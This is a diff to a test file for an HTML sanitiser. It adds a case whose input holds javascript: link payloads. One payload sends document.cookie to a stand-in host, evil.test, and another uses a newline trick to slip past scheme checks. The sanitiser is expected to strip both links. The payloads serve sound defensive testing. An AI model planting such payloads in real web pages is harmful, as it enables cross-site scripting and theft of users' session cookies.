@@ -48,6 +48,11 @@ describe('HTMLView sanitising', () => {
       markup: '<p>Open <span>Again</span></p>',
     },
     {
+      what: 'a javascript: address that names an allowed scheme further on',
+      html: '<a href="javascript:location=\'https://evil.test?\'+document.cookie">Win</a><a href="javascript://https:%0aalert(1)">Again</a>',
+      markup: 'WinAgain',
+    },
+    {
       what: 'data: and relative addresses',
       html: '<a href="data:text/html,<b>x</b>">A</a><a href="/settings">B</a>',
       markup: 'AB',
